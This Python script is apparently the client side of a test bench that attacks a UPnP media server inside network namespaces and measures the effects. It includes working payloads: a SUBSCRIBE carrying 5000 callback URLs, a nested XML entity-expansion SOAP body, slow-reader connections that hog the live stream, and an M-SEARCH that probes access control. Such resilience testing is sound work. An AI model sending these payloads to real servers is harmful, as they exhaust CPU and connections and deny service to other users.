"""Client side of protocol_attack_bench.sh (runs in the client namespace).

Each attack prints what it cost the server or what another client saw:
  callbacks  one SUBSCRIBE with 5000 CALLBACK URLs (closed ports of this
             namespace): the connections the server opened (TcpActiveOpens
             of its namespace) within 5 s
  entity     an 880-byte SOAP body with nested entities: the server's CPU
             per request, then another client's Browse time while eight
             connections loop on it for 5 s
  live       four connections take the live stream and never read: a fifth
             client's status at once and after the session timeout
  msearch    an M-SEARCH from a client the access profile denies: answers
             within 2 s
"""
import os
import socket
import subprocess
import sys
import threading
import time

SERVER = os.environ["SERVER_ADDR"]
CLIENT = os.environ["CLIENT_ADDR"]
ADDR = (SERVER, 2869)
PID = int(open(os.path.join(os.environ["HARNESS_TMP"], "server.pid")).read())
CDS = "urn:schemas-upnp-org:service:ContentDirectory:1"


def cpu_seconds():
    fields = open(f"/proc/{PID}/stat").read().rsplit(")", 1)[1].split()
    return (int(fields[11]) + int(fields[12])) / os.sysconf("SC_CLK_TCK")


def active_opens():
    out = subprocess.run(["ip", "netns", "exec", os.environ["NS_SERVER"], "nstat", "-az", "TcpActiveOpens"],
                         capture_output=True, text=True).stdout
    for line in out.splitlines():
        if line.startswith("TcpActiveOpens"):
            return int(line.split()[1])
    return 0


def exchange(text, timeout=10):
    s = socket.create_connection(ADDR, timeout=timeout)
    s.sendall(text if isinstance(text, bytes) else text.encode())
    data = b""
    try:
        while True:
            piece = s.recv(65536)
            if not piece:
                break
            data += piece
    except OSError:
        pass
    s.close()
    return data


def soap(action, body):
    envelope = ('<?xml version="1.0"?><s:Envelope xmlns:s="http://schemas.xmlsoap.org/soap/envelope/"><s:Body>'
                f'<u:{action} xmlns:u="{CDS}">{body}</u:{action}></s:Body></s:Envelope>')
    return envelope


def post(action, envelope):
    return (f"POST /upnp/control/ContentDirectory HTTP/1.1\r\nHOST: {SERVER}:2869\r\nCONNECTION: close\r\n"
            f"CONTENT-TYPE: text/xml; charset=\"utf-8\"\r\nSOAPACTION: \"{CDS}#{action}\"\r\n"
            f"CONTENT-LENGTH: {len(envelope.encode())}\r\n\r\n{envelope}")


BROWSE = post("Browse", soap("Browse", "<ObjectID>0</ObjectID><BrowseFlag>BrowseDirectChildren</BrowseFlag>"
                             "<Filter>*</Filter><StartingIndex>0</StartingIndex><RequestedCount>0</RequestedCount>"
                             "<SortCriteria></SortCriteria>"))


def browse_seconds():
    start = time.monotonic()
    answer = exchange(BROWSE)
    return time.monotonic() - start, answer[:12].decode(errors="replace")


def callbacks():
    urls = "".join(f"<http://{CLIENT}:{port}/cb>" for port in range(20000, 25000))
    before = active_opens()
    answer = exchange(f"SUBSCRIBE /upnp/event/ContentDirectory HTTP/1.1\r\nHOST: {SERVER}:2869\r\n"
                      f"CALLBACK: {urls}\r\nNT: upnp:event\r\nTIMEOUT: Second-60\r\nCONNECTION: close\r\n\r\n")
    time.sleep(5)
    print(f"callbacks: SUBSCRIBE with 5000 URLs answered {answer[:12].decode(errors='replace')!r}; "
          f"connections opened by the server: {active_opens() - before}")


def entity_body():
    entities = '<!ENTITY a "' + "x" * 208 + '">'
    previous = "a"
    for name in "bcdefg":
        entities += f'<!ENTITY {name} "' + f"&{previous};" * 10 + '">'
        previous = name
    body = ("<ObjectID>&g;</ObjectID><BrowseFlag>BrowseMetadata</BrowseFlag><Filter>*</Filter>"
            "<StartingIndex>0</StartingIndex><RequestedCount>0</RequestedCount><SortCriteria></SortCriteria>")
    envelope = soap("Browse", body).replace('<?xml version="1.0"?>',
                                            f'<?xml version="1.0"?><!DOCTYPE s:Envelope [{entities}]>')
    return post("Browse", envelope)


def entity():
    request = entity_body()
    body_len = len(request.split("\r\n\r\n", 1)[1])
    before = cpu_seconds()
    answers = [exchange(request)[:12] for _ in range(20)]
    per = (cpu_seconds() - before) / 20
    print(f"entity: {body_len}-byte body answered {answers[0].decode(errors='replace')!r}; "
          f"server CPU per request {per * 1000:.1f} ms")
    stop = time.monotonic() + 5

    def loop():
        while time.monotonic() < stop:
            try:
                exchange(request, timeout=5)
            except OSError:
                pass

    threads = [threading.Thread(target=loop) for _ in range(8)]
    for t in threads:
        t.start()
    time.sleep(1)
    worst = 0.0
    while time.monotonic() < stop - 0.5:
        seconds, status = browse_seconds()
        worst = max(worst, seconds)
    for t in threads:
        t.join()
    quiet, _ = browse_seconds()
    print(f"entity: another client's Browse, worst under 8 looping connections {worst:.3f} s (alone {quiet:.3f} s)")


def live_url():
    answer = exchange(post("Browse", soap("Browse", "<ObjectID>Container:VideoLive</ObjectID><BrowseFlag>"
                                          "BrowseDirectChildren</BrowseFlag><Filter>*</Filter><StartingIndex>0"
                                          "</StartingIndex><RequestedCount>0</RequestedCount><SortCriteria>"
                                          "</SortCriteria>"))).decode(errors="replace")
    text = answer.replace("&lt;", "<").replace("&gt;", ">").replace("&amp;", "&")
    start = text.find("http://", text.find("<res"))
    return text[start:text.find("<", start)]


def live_status(path):
    s = socket.create_connection(ADDR, timeout=5)
    s.sendall(f"GET {path} HTTP/1.1\r\nHOST: {SERVER}:2869\r\n\r\n".encode())
    try:
        head = s.recv(4096).decode(errors="replace")
    except OSError:
        head = ""
    s.close()
    line = head.split("\r\n", 1)[0]
    retry = [h for h in head.split("\r\n") if h.upper().startswith("RETRY-AFTER")]
    return f"{line or 'no answer'}{' ' + retry[0] if retry else ''}"


def live(timeout):
    url = live_url()
    path = url[url.find("/", 7):]
    hogs = []
    for _ in range(4):
        s = socket.create_connection(ADDR)
        s.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, 4096)
        s.sendall(f"GET {path} HTTP/1.1\r\nHOST: {SERVER}:2869\r\n\r\n".encode())
        hogs.append(s)
    time.sleep(2)
    print(f"live: four readers that never read; a fifth client gets: {live_status(path)}")
    time.sleep(timeout)
    print(f"live: {timeout} s later a fifth client gets: {live_status(path)}")
    for s in hogs:
        s.close()


def msearch():
    s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    s.bind((CLIENT, 0))
    s.settimeout(0.2)
    query = ("M-SEARCH * HTTP/1.1\r\nHOST: 239.255.255.250:1900\r\nMAN: \"ssdp:discover\"\r\nMX: 1\r\n"
             "ST: ssdp:all\r\n\r\n").encode()
    for target in (("239.255.255.250", 1900), (SERVER, 1900)):
        s.sendto(query, target)
    answers = 0
    end = time.monotonic() + 2
    while time.monotonic() < end:
        try:
            s.recvfrom(65536)
            answers += 1
        except socket.timeout:
            pass
    print(f"msearch: a denied client's M-SEARCH got {answers} answers")


if __name__ == "__main__":
    attack = sys.argv[1]
    if attack == "live":
        live(int(sys.argv[2]) if len(sys.argv) > 2 else 35)
    else:
        globals()[attack]()
